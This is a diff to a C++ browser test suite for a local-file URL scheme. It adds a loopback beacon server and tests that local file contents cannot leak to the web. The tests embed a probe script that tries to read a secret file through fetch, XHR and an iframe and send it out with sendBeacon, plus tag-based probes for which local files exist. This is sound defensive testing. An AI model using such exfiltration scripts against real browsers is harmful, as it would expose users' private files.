@@ -1,9 +1,12 @@
 // The "dcef" scheme in the real window and engine, on a prepared folder that
 // the drive table names as drive "t".
 #include <glib.h>
+#include <libsoup/soup.h>
 
 #include <filesystem>
 #include <fstream>
+#include <map>
+#include <vector>
 
 #include "platform/DeploySettings.h"
 #include "tests/gui/BrowserFixture.h"
@@ -13,6 +16,59 @@ using namespace testing_support;
 namespace fs = std::filesystem;
 
 namespace {
+
+// An http server of the web on 127.0.0.1 with pages of the test's making; it
+// keeps the body of every request sent to "/beacon".
+class WebServer {
+public:
+    WebServer() : server_(soup_server_new(nullptr, nullptr)) {
+        soup_server_add_handler(server_, nullptr, Handle, this, nullptr);
+        GError* error = nullptr;
+        soup_server_listen_local(server_, 0, SOUP_SERVER_LISTEN_IPV4_ONLY, &error);
+        if (error) {
+            ADD_FAILURE() << error->message;
+            g_error_free(error);
+        }
+        GSList* uris = soup_server_get_uris(server_);
+        if (uris) port_ = g_uri_get_port(static_cast<GUri*>(uris->data));
+        g_slist_free_full(uris, reinterpret_cast<GDestroyNotify>(g_uri_unref));
+    }
+    ~WebServer() {
+        soup_server_disconnect(server_);
+        g_object_unref(server_);
+    }
+    void Page(const std::string& path, const std::string& html) { pages_[path] = html; }
+    std::string Url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
+    const std::vector<std::string>& Beacons() const { return beacons_; }
+
+private:
+    static void Handle(SoupServer*, SoupServerMessage* message, const char* path, GHashTable*, gpointer data) {
+        auto* self = static_cast<WebServer*>(data);
+        if (std::string(path) == "/beacon") {
+            SoupMessageBody* body = soup_server_message_get_request_body(message);
+            GBytes* bytes = soup_message_body_flatten(body);
+            gsize size = 0;
+            const auto* text = static_cast<const char*>(g_bytes_get_data(bytes, &size));
+            self->beacons_.emplace_back(text ? text : "", size);
+            g_bytes_unref(bytes);
+            soup_server_message_set_status(message, SOUP_STATUS_NO_CONTENT, nullptr);
+            return;
+        }
+        const auto page = self->pages_.find(path);
+        if (page == self->pages_.end()) {
+            soup_server_message_set_status(message, SOUP_STATUS_NOT_FOUND, nullptr);
+            return;
+        }
+        soup_server_message_set_status(message, SOUP_STATUS_OK, nullptr);
+        soup_server_message_set_response(message, "text/html; charset=utf-8", SOUP_MEMORY_COPY, page->second.data(),
+                                         page->second.size());
+    }
+
+    SoupServer* server_;
+    int port_ = 0;
+    std::map<std::string, std::string> pages_;
+    std::vector<std::string> beacons_;
+};
 
 // Script names that try to leave their string or element; none may run.
 const char* const kHostileNames[] = {
@@ -83,6 +139,31 @@ protected:
                    "r => Array.from(r.cells).map(c => c.textContent).join('|')).join(';'))");
     }
 
+    // Opens an address of the test's web server in a new tab.
+    int OpenWeb(const std::string& path) {
+        const int index = ChromiumPageControl.AddPage(web_.Url(path));
+        EXPECT_TRUE(WaitLoaded(index, path)) << path;
+        return index;
+    }
+    // The index of a tab whose title is `title`, once there is one; -1 if none comes.
+    int WaitForTitle(const std::string& title) {
+        int found = -1;
+        WaitUntil([&] {
+            for (int i = 0; i < PageCount() && found < 0; ++i)
+                if (Page(i).Title() == title) found = i;
+            return found >= 0;
+        });
+        return found;
+    }
+
+    // Every tab's address and title, for failure messages.
+    std::string Tabs() {
+        std::string tabs;
+        for (int i = 0; i < PageCount(); ++i) tabs += Page(i).Url() + " \"" + Page(i).Title() + "\"\n";
+        return tabs;
+    }
+
+    WebServer web_;
     std::unique_ptr<TemporaryDrive> drive_;
     fs::path root_;
     int runs_ = 0;
@@ -113,18 +194,19 @@ TEST_F(FileSchemeTest, ListingShowsFoldersFirstInNameOrderWithSizesAndOpensFolde
 TEST_F(FileSchemeTest, FilesComeWithTheirTypeAndTheQueryIsCut) {
     Write("note.txt", "hello from the disk");
     Write("page.html", "<title>local page</title><p>hi</p>");
-    Write("doc.pdf", "%PDF-1.4");
     Write(".hidden", "secret");
+    Write(".config/app/key.txt", "secret");
 
-    const int page = OpenDcef("dcef://t/note.txt?x=1");
-    EXPECT_EQ(PageText(page), "hello from the disk");
-    EXPECT_EQ(Fetch(page, "dcef://t/note.txt?x=1"), "200 text/plain hello from the disk");
-    EXPECT_EQ(Fetch(page, "dcef://t/page.html"), "200 text/html <title>local page</title><p>hi</p>");
-    EXPECT_EQ(Fetch(page, "dcef://t/doc.pdf"), "200 application/pdf %PDF-1.4");
-    EXPECT_EQ(Fetch(page, "dcef://t/.hidden").substr(0, 4), "404 ");
-    EXPECT_EQ(Fetch(page, "dcef://t/missing.txt").substr(0, 4), "404 ");
-    EXPECT_EQ(Fetch(page, "dcef://t/x%4").substr(0, 4), "404 ");
-    EXPECT_EQ(Fetch(page, "dcef://t/%zz").substr(0, 4), "404 ");
+    const int note = OpenDcef("dcef://t/note.txt?x=1");
+    EXPECT_EQ(PageText(note), "hello from the disk");
+    EXPECT_EQ(Run(note, "done(document.contentType)"), "text/plain");
+    const int page = OpenDcef("dcef://t/page.html");
+    EXPECT_EQ(Page(page).Title(), "local page");
+    for (const std::string url : {"dcef://t/.hidden", "dcef://t/.config/app/key.txt", "dcef://t/.config/",
+                                  "dcef://t/missing.txt", "dcef://t/x%4", "dcef://t/%zz"}) {
+        const int refused = OpenDcef(url);
+        EXPECT_NE(PageText(refused).find("not found"), std::string::npos) << url;
+    }
 }
 
 TEST_F(FileSchemeTest, NotFoundPageNamesThePathAsText) {
@@ -165,6 +247,111 @@ TEST_F(FileSchemeTest, AWebPageCannotReadLocalFiles) {
     const int web = Open("/a.html");
     EXPECT_EQ(Fetch(web, "dcef://t/secret.txt"), "blocked");
     EXPECT_EQ(Fetch(web, "dcef://t/"), "blocked");
+}
+
+// A local page, opened by a web page, tries every way to read another local
+// file and sends what it got to the web: not one byte of the file arrives.
+TEST_F(FileSchemeTest, ALocalPageCannotReadAnotherLocalFileAndSendItAway) {
+    const std::string secret = "pupil secret 7f3a";
+    Write("secret.txt", secret);
+    Write("probe.html", R"(<!DOCTYPE html><title>probe</title><script>
+var got = [];
+var report = function () {
+  navigator.sendBeacon(')" + web_.Url("/beacon") + R"(', got.join('|'));
+  document.title = 'sent ' + got.join('|');
+};
+var viaFrame = function () {
+  var f = document.createElement('iframe');
+  f.onload = function () {
+    try { got.push('frame ' + f.contentDocument.body.textContent); } catch (e) { got.push('frame blocked'); }
+    report();
+  };
+  f.src = 'dcef://t/secret.txt';
+  document.body.appendChild(f);
+};
+fetch('dcef://t/secret.txt').then(function (r) { return r.text(); }).then(function (t) { got.push('fetch ' + t); },
+    function () { got.push('fetch blocked'); }).then(function () {
+  try {
+    var x = new XMLHttpRequest();
+    x.open('GET', 'dcef://t/secret.txt', false);
+    x.send();
+    got.push('xhr ' + x.responseText);
+  } catch (e) { got.push('xhr blocked'); }
+  viaFrame();
+});
+</script><body></body>)");
+    web_.Page("/opener.html", "<title>opener</title><body>opener</body>");
+
+    const int opener = OpenWeb("/opener.html");
+    Run(opener, "window.open('dcef://t/probe.html'); done('opened')");
+    const int probe = WaitForTitle("sent fetch blocked|xhr blocked|frame blocked");
+    ASSERT_GE(probe, 0) << Tabs();
+    EXPECT_EQ(Page(probe).Url(), "dcef://t/probe.html");
+    ASSERT_TRUE(WaitUntil([&] { return !web_.Beacons().empty(); }));
+    for (const std::string& beacon : web_.Beacons()) {
+        EXPECT_EQ(beacon, "fetch blocked|xhr blocked|frame blocked");
+        EXPECT_EQ(beacon.find(secret.substr(0, 6)), std::string::npos) << beacon;
+    }
+}
+
+// Every way a web page may load a local address as a part of itself fails,
+// and fails the same way for a file that exists and one that does not.
+TEST_F(FileSchemeTest, AWebPageLoadsNoLocalAddressAndCannotTellWhichExist) {
+    Write("there.js", "document.title = 'script ran';");
+    Write("there.css", "body { color: red; }");
+    const char* const kProbes = R"(
+var kinds = [['script', 'js'], ['img', 'js'], ['link', 'css']];
+var one = function (tag, url) {
+  return new Promise(function (resolve) {
+    var e = document.createElement(tag);
+    e.onload = function () { resolve('load'); };
+    e.onerror = function () { resolve('error'); };
+    if (tag === 'link') { e.rel = 'stylesheet'; e.href = url; } else { e.src = url; }
+    document.body.appendChild(e);
+  });
+};
+var fetched = function (url) {
+  return fetch(url).then(function () { return 'read'; }, function () { return 'blocked'; });
+};
+var all = [];
+kinds.forEach(function (k) {
+  all.push(one(k[0], 'dcef://t/there.' + k[1]).then(function (r) { return k[0] + ' there ' + r; }));
+  all.push(one(k[0], 'dcef://t/missing.' + k[1]).then(function (r) { return k[0] + ' missing ' + r; }));
+});
+all.push(fetched('dcef://t/there.css').then(function (r) { return 'fetch there ' + r; }));
+all.push(fetched('dcef://t/missing.html').then(function (r) { return 'fetch missing ' + r; }));
+Promise.all(all).then(function (r) { document.title = 'done ' + r.join(';'); });
+)";
+    web_.Page("/embed.html", std::string("<title>embed</title><body>embed<script>") + kProbes + "</script></body>");
+    const int web = OpenWeb("/embed.html");
+    ASSERT_TRUE(WaitUntil([&] { return Page(web).Title().rfind("done ", 0) == 0; })) << Tabs();
+    const std::string results = Page(web).Title().substr(5);
+    std::map<std::string, std::map<std::string, std::string>> byKind;  // kind -> there/missing -> event
+    for (const auto& item : Glib::Regex::split_simple(";", results)) {
+        const std::vector<Glib::ustring> words = Glib::Regex::split_simple(" ", item);
+        ASSERT_EQ(words.size(), 3u) << results;
+        byKind[words[0].raw()][words[1].raw()] = words[2].raw();
+    }
+    EXPECT_EQ(byKind.size(), 4u) << results;
+    for (const auto& [kind, events] : byKind) EXPECT_EQ(events.at("there"), events.at("missing")) << kind << ": " << results;
+    EXPECT_EQ(byKind["script"]["there"], "error");
+    EXPECT_EQ(byKind["img"]["there"], "error");
+    EXPECT_EQ(byKind["fetch"]["there"], "blocked");
+}
+
+// A web page may still open local addresses in a tab: by a new window and a
+// new location, and the listing it opens works.
+TEST_F(FileSchemeTest, AWebPageLinksToALocalListing) {
+    Write("in/a.txt", "a");
+    Write("other/b.txt", "b");
+    web_.Page("/links.html", "<title>links</title><body>links</body>");
+    const int web = OpenWeb("/links.html");
+
+    Run(web, "done('opening'); window.open('dcef://t/in/')");
+    EXPECT_GE(WaitForTitle("Index of t:\\in\\"), 0) << Tabs();
+    Run(web, "done('moving'); location.href = 'dcef://t/other/'");
+    ASSERT_TRUE(WaitUntil([&] { return Page(web).Title() == "Index of t:\\other\\"; })) << Tabs();
+    EXPECT_NE(Rows(web).find("b.txt|1 B|"), std::string::npos);
 }
 
 TEST_F(FileSchemeTest, TheFileSchemeCommandOpensDriveC) {
